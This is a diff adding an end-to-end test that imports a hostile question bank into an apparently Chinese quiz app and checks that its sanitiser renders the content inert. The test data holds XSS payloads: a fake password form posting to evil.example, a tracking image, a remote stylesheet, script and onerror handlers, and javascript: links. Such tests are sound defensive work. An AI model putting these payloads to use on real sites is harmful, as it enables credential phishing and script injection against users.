@@ -1,0 +1,107 @@
+// A hostile question bank, imported as an operator would, shown in the question screen: nothing in
+// it may run, submit, restyle the app or load from another host.
+import { execFileSync } from 'node:child_process'
+import { mkdtempSync, rmSync, writeFileSync } from 'node:fs'
+import { tmpdir } from 'node:os'
+import path from 'node:path'
+import { fileURLToPath } from 'node:url'
+import { PAST_GATE, apiPost, baseURL, expect, freshPage, registerUser, test, topPage } from './support'
+import { ENV_DB } from './support/env'
+
+const ROOT = fileURLToPath(new URL('..', import.meta.url))
+const WORD = '恶意样题'
+
+const HOSTILE = [
+  `<p>${WORD}：以下哪项正确？</p>`,
+  '<form action="https://evil.example/steal" method="post"><input name="password" placeholder="请重新输入密码"><button type="submit">确认</button></form>',
+  '<style>body{background:rgb(255,0,0)!important} .rich-text{display:none}</style>',
+  '<link rel="stylesheet" href="https://evil.example/a.css">',
+  '<img src="https://evil.example/track.png"><img src="x" onerror="window.__pwned=1">',
+  '<svg><script>window.__pwned=2</script><image href="https://evil.example/s.png"/></svg>',
+  '<a href="javascript:window.__pwned=3">点我</a>',
+  '<iframe srcdoc="<script>parent.__pwned=4</script>"></iframe>',
+  '<p style="position:fixed;inset:0;background:#000" onclick="window.__pwned=5">遮罩</p>',
+  '<math><mi xlink:href="javascript:window.__pwned=6">x</mi></math>',
+].join('')
+
+// The sanitiser parses the hostile text, and the browser reports every handler and style the policy
+// blocks in it: here what counts is that none of it runs or shows.
+test.use({ cspClean: false })
+
+test('a hostile bank renders inert in the question screen', async ({ context }) => {
+  const dir = mkdtempSync(path.join(tmpdir(), 'qc-hostile-'))
+  try {
+    const file = path.join(dir, 'hostile.json')
+    const bank = {
+      courses: [
+        {
+          name: '恶意课程',
+          chapters: [
+            {
+              name: '第一章',
+              questions: [{ type: 1, title: HOSTILE, options: ['甲', '乙'], answer: 'A', explain: HOSTILE }],
+            },
+          ],
+        },
+      ],
+    }
+    writeFileSync(file, JSON.stringify(bank))
+    execFileSync(path.join(ROOT, 'node_modules', '.bin', 'tsx'), ['server/src/main.ts', 'import', file], {
+      cwd: ROOT,
+      env: { ...process.env, DATABASE_URL: process.env[ENV_DB] ?? '', LOG_LEVEL: 'warn' },
+      stdio: 'pipe',
+    })
+  } finally {
+    rmSync(dir, { recursive: true, force: true })
+  }
+  const courses = await apiPost<{ subjects: { id: number; name: string }[] }>('question/getClassList')
+  const tab = courses.data.subjects.findIndex((c) => c.name === '恶意课程')
+  const course = courses.data.subjects[tab]?.id
+  expect(course).toBeDefined()
+
+  const outside: string[] = []
+  context.on('request', (r) => {
+    if (!r.url().startsWith(baseURL()) && !r.url().startsWith('data:')) outside.push(r.url())
+  })
+  const user = await registerUser()
+  const page = await freshPage(context, {
+    ...PAST_GATE,
+    getsubjectid: course,
+    getTabCur: tab,
+    UserInfo: user,
+  })
+  const home = topPage(page, 'pages/index/index')
+  await home.locator('input[type="search"]').fill(WORD)
+  await home.getByRole('button', { name: '搜索' }).click()
+  await topPage(page, 'pages/search/search').locator('.hit-row').first().click()
+  const stem = topPage(page).locator('.slide[data-index="0"] .stem')
+  await expect(stem).toContainText(WORD)
+  await stem.getByText('遮罩').click()
+  await stem.getByText('点我').click()
+
+  const rich = page.locator('.rich-text')
+  for (const tag of [
+    'form',
+    'input',
+    'button',
+    'style',
+    'link',
+    'svg',
+    'iframe',
+    'math',
+    'a',
+    '[style]',
+    '[onclick]',
+  ]) {
+    await expect(rich.locator(tag), tag).toHaveCount(0)
+  }
+  // the bank's own picture stays, without its handler
+  await expect(rich.locator('img')).toHaveCount(1)
+  await expect(rich.locator('img[onerror]')).toHaveCount(0)
+  expect(await page.evaluate(() => (window as { __pwned?: unknown }).__pwned)).toBeUndefined()
+  expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe(
+    'rgb(255, 0, 0)',
+  )
+  await expect(stem).toBeVisible()
+  expect(outside).toEqual([])
+})
